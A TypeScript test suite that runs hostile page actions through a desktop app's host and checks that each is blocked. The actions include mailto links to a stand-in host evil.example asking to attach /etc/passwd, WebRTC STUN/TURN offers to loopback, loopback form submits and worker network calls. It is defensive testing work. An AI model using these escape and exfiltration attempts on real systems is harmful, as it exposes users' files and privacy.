/*
 * Runs one long list of page steps through the host, once per window mode, and then checks the
 * traces of that single run from several sides. Page probes and the host's own log arrive as
 * output lines in `r`, network contact lands in `got`, and launched links are appended to a text
 * file by small scripts put first in PATH. The listeners must be bound before the steps are built,
 * because the steps carry their port numbers. The tests only read these results, so they depend on
 * the setup but not on each other.
 */
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { createSocket, type Socket } from 'node:dgram';
import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type AddressInfo, type Server } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { MAIL } from '../src/shared/about';
import { greyVideo } from './fakecam';
import { runHost, type HostRun } from './host';

// Hostile page actions run through the real host. Loopback listeners and stand-ins for the
// desktop's link handlers record anything that gets out; nothing may, but the one allowed link.

const dir = mkdtempSync(join(tmpdir(), 'tamblo-guard-'));
/**
 * Shared by both modes and emptied before each run, so contact made in one is not counted in the
 * other.
 */
const got: string[] = [];
let udp4: Socket;
let udp6: Socket;
let tcp: Server;
/**
 * Real numbers exist only after the first `beforeAll`. Anything evaluated while tests are being
 * collected, such as a `test.each` table, would still see zeros.
 */
let ports = { udp4: 0, udp6: 0, tcp: 0 };

// Port 0 lets the system pick a free port, so each bind has to finish before `address()` can tell
// which one it was. A TCP connection is noted and dropped at once, so that it cannot hold up
// closing the server.
beforeAll(async () => {
  udp4 = createSocket('udp4').on('message', (_m, r) => got.push(`udp ${r.address}`));
  udp6 = createSocket('udp6').on('message', (_m, r) => got.push(`udp ${r.address}`));
  tcp = createServer((s) => (got.push(`tcp ${s.remoteAddress}`), s.destroy()));
  await new Promise<void>((r) => udp4.bind(0, '127.0.0.1', r));
  await new Promise<void>((r) => udp6.bind(0, '::1', r));
  await new Promise<void>((r) => tcp.listen(0, '127.0.0.1', r));
  ports = { udp4: udp4.address().port, udp6: udp6.address().port, tcp: (tcp.address() as AddressInfo).port };
});
// The retries cover files that are still being written or held for a moment after the host has
// ended.
afterAll(() => {
  udp4.close();
  udp6.close();
  tcp.close();
  rmSync(dir, { recursive: true, force: true, maxRetries: 10, retryDelay: 100 });
});

/** Reports `name` and what the promise of `expr` gave, or the name of its error, as "[renderer] g NAME WHAT". */
const probe = (name: string, expr: string): string =>
  `(async () => { let v; try { v = await (${expr}); } catch (e) { v = e && e.name; } console.warn('g ${name}', String(v)); })()`;

/** An offer with a data channel through the given ICE server, as a page would make to get out. */
const offer = (ctor: string, urls: string): string =>
  `(async () => { const P = ${ctor}; if (typeof P !== 'function') return 'none'; const pc = new P({ iceServers: [{ urls: '${urls}', username: 'u', credential: 'c' }] });
    pc.createDataChannel('x'); await pc.setLocalDescription(await pc.createOffer()); await new Promise((r) => setTimeout(r, 1500)); return 'made'; })()`;

/**
 * The form has to be in the document, since a detached one does not submit. Nothing is returned,
 * so the outcome is read from the host's log.
 */
const submit = (action: string): string =>
  `(() => { const f = document.createElement('form'); f.method = 'post'; f.action = '${action}'; document.body.append(f); f.submit(); })()`;

describe.each([
  ['headless', false],
  ['in a real window on a virtual display', true],
])('hostile page actions in the real host, %s', (mode, window) => {
  // Filled once per mode by the `beforeAll` below and only read by the tests.
  let r: HostRun;
  // One file per mode, so a launch in the first run cannot pass for one in the second.
  const opened = join(dir, `launched-${mode}.txt`);
  const mail = `mailto:${MAIL}?subject=Hi`;

  // The order of the steps matters. The time mark comes first and is compared last, the frame must
  // exist before the probes that use `__frame`, and the camera is tried before consent, after it
  // and after its withdrawal.
  beforeAll(async () => {
    got.length = 0;
    const bin = join(dir, `bin-${mode}`);
    mkdirSync(bin, { recursive: true });
    for (const name of ['xdg-open', 'xdg-email', 'gio']) {
      writeFileSync(join(bin, name), `#!/bin/sh\nprintf '%s %s\\n' "${name}" "$*" >> "${opened}"\n`);
      chmodSync(join(bin, name), 0o755);
    }
    // The numeric address needs no name lookup, so an attempt would go straight to the listener.
    const loop = `127.0.0.1:${ports.tcp}`;
    r = await runHost({
      window,
      screenshot: join(dir, `guard-${mode}.png`),
      size: '800x600',
      stepMs: 150,
      fakeCamera: greyVideo(join(dir, 'grey.y4m')),
      env: { PATH: `${bin}:${process.env.PATH}` },
      js: [
        `window.__mark = performance.timeOrigin`,
        probe('rtc', `typeof RTCPeerConnection + ' ' + typeof webkitRTCPeerConnection + ' ' + typeof RTCDataChannel`),
        `const f = document.createElement('iframe'); document.body.append(f); window.__frame = f.contentWindow`,
        probe('rtc-frame', offer('__frame.RTCPeerConnection', `stun:127.0.0.1:${ports.udp4}`)),
        probe('stun6', offer('RTCPeerConnection', `stun:[::1]:${ports.udp6}`)),
        probe('turn-udp', offer('__frame.RTCPeerConnection', `turn:127.0.0.1:${ports.udp4}?transport=udp`)),
        probe('turn-tcp', offer('__frame.RTCPeerConnection', `turn:${loop}?transport=tcp`)),
        `setTimeout(() => { location.href = 'mailto:anyone@evil.example?attach=/etc/passwd'; }, 0)`,
        `location.href = 'ftp://example.com/x'`,
        `const a = document.createElement('a'); a.href = 'ssh://example.com'; document.body.append(a); a.click()`,
        `window.open('mailto:x@evil.example')`,
        probe('mail-cc', `tambloHost.openExternal('mailto:${MAIL}?cc=x@evil.example')`),
        probe('mail-attach', `tambloHost.openExternal('mailto:${MAIL}?subject=a&attach=/etc/passwd')`),
        probe('flood', `Promise.all(Array.from({ length: 300 }, () => tambloHost.openExternal('${mail}'))).then((v) => v.filter(Boolean).length)`),
        probe('display', `navigator.mediaDevices.getDisplayMedia({ video: true })`),
        probe('usb', `navigator.usb.requestDevice({ filters: [] })`),
        probe('serial', `navigator.serial.requestPort()`),
        probe('hid', `navigator.hid.requestDevice({ filters: [] })`),
        `location.href = 'chrome-extension://abcdefghijklmnopabcdefghijklmnop/x.html'`,
        submit('http://tamblo.invalid/'),
        submit(`http://0.0.0.0:${ports.tcp}/`),
        submit(`http://[::ffff:127.0.0.1]:${ports.tcp}/`),
        `location.href = 'about:blank'`,
        `location.href = URL.createObjectURL(new Blob(['<p>away</p>'], { type: 'text/html' }))`,
        probe('camera-before', `navigator.mediaDevices.getUserMedia({ video: true }).then((s) => s.getVideoTracks()[0].readyState)`),
        probe('allow', `tambloHost.allowCamera(true)`),
        probe('camera-allowed', `navigator.mediaDevices.getUserMedia({ video: true }).then((s) => (s.getTracks().forEach((t) => t.stop()), 'live'))`),
        probe('withdraw', `tambloHost.allowCamera(false)`),
        probe('camera-after', `navigator.mediaDevices.getUserMedia({ video: true }).then(() => 'live')`),
        probe('headers', `Promise.all(['/package.json', '/nothing-here'].map((p) => fetch(p).then((a) => [a.status, a.headers.get('x-content-type-options'), /form-action 'none'/.test(a.headers.get('content-security-policy'))].join()))).then((v) => v.join(' '))`),
        `fetch('https://example.com/page-fetch').catch(() => {})`,
        `new Worker(URL.createObjectURL(new Blob([\`fetch('https://example.com/worker-fetch').catch(() => {}); try { new WebSocket('wss://example.com/worker-ws'); } catch {} try { new WebTransport('https://example.com/worker-wt'); } catch {}\`])))`,
        probe('receive', `(__tambloHostReceive({ notice: 'constructor' }), __tambloHostReceive({ notice: '__proto__' }), 'quiet')`),
        probe('kept', `[window.__mark === performance.timeOrigin, location.pathname, JSON.parse(localStorage.getItem('tamblo.v1')).sessions].join()`),
      ],
    });
  }, 120_000);

  // A reload or a new document would lose `window.__mark`, and the first value of the `kept` line
  // would then be false.
  test('the page ran every step and was never left or reloaded', () => {
    expect(r.code, r.lines.join('\n')).toBe(0);
    expect(r.lines.filter((l) => /step \d+ failed/.test(l))).toEqual([]);
    expect(r.lines).toContain('[renderer] g kept true,/src/renderer/index.html,1');
  });

  // The file is missing when nothing was launched. That counts as an empty list, so the comparison
  // fails with a readable difference, not a read error. Of 300 equal requests, exactly one line
  // may remain.
  test('nothing reached the loopback listeners; only the one allowed link of the flood was launched', () => {
    expect(got).toEqual([]);
    const launched = existsSync(opened) ? readFileSync(opened, 'utf8').trim().split('\n') : [];
    expect(launched).toEqual([`xdg-open ${mail}`]);
  });

  // `rtc-frame` and `stun6` differ because of how the constructor is named: a missing property of
  // the frame is just undefined, so `offer` returns 'none', while a missing bare global throws a
  // ReferenceError. The `headers` row shows that a 404 answer carries the same protective headers
  // as a 200.
  test.each([
    ['rtc', 'undefined undefined undefined'],
    ['rtc-frame', 'none'],
    ['stun6', 'ReferenceError'],
    ['mail-cc', 'false'],
    ['mail-attach', 'false'],
    ['flood', '1'],
    ['display', 'NotAllowedError'],
    ['usb', 'NotAllowedError'],
    ['serial', 'NotAllowedError'],
    ['hid', 'NotAllowedError'],
    ['camera-before', 'NotAllowedError'],
    ['allow', 'true'],
    ['camera-allowed', 'live'],
    ['withdraw', 'false'],
    ['camera-after', 'NotAllowedError'],
    ['headers', '200,nosniff,true 404,nosniff,true'],
    ['receive', 'quiet'],
  ])('%s gives %s', (name, what) => {
    // The whole line must match, so `flood 1` is not satisfied by `flood 10`.
    expect(r.lines).toContain(`[renderer] g ${name} ${what}`);
  });

  test.each([
    ['blocked request: mailto:anyone@evil.example?attach=/etc/passwd'],
    ['blocked request: ftp://example.com/x'],
    ['blocked request: ssh://example.com'],
    ['blocked request: mailto:x@evil.example'],
    ['refused: MediaDevices.getDisplayMedia'],
    ['refused: USB.requestDevice'],
    ['refused: Serial.requestPort'],
    ['refused: HID.requestDevice'],
    ['blocked request: chrome-extension://abcdefghijklmnopabcdefghijklmnop/x.html'],
    ['blocked request: http://tamblo.invalid/'],
    [`blocked request: http://0.0.0.0:PORT/`],
    [`blocked request: http://[::ffff:7f00:1]:PORT/`],
    ['blocked request: about:blank'],
    ['blocked request: https://example.com/page-fetch'],
    ['blocked request: https://example.com/worker-fetch'],
    ['blocked request: wss://example.com/worker-ws'],
    ['blocked request: https://example.com/worker-wt'],
  ])('the host logs "%s"', (line) => {
    // Filled in while the test runs, when the listener has its port. Rows without PORT stay as
    // they are.
    expect(r.lines).toContain(`[offline] ${line.replace('PORT', String(ports.tcp))}`);
  });

  // A blob address ends in a random identifier, so only its beginning up to the page's origin can
  // be compared.
  test('a blob address is refused and logged too', () => {
    expect(r.lines).toContainEqual(expect.stringMatching(/^\[offline\] blocked request: blob:https:\/\/tamblo\.invalid\//));
  });
});
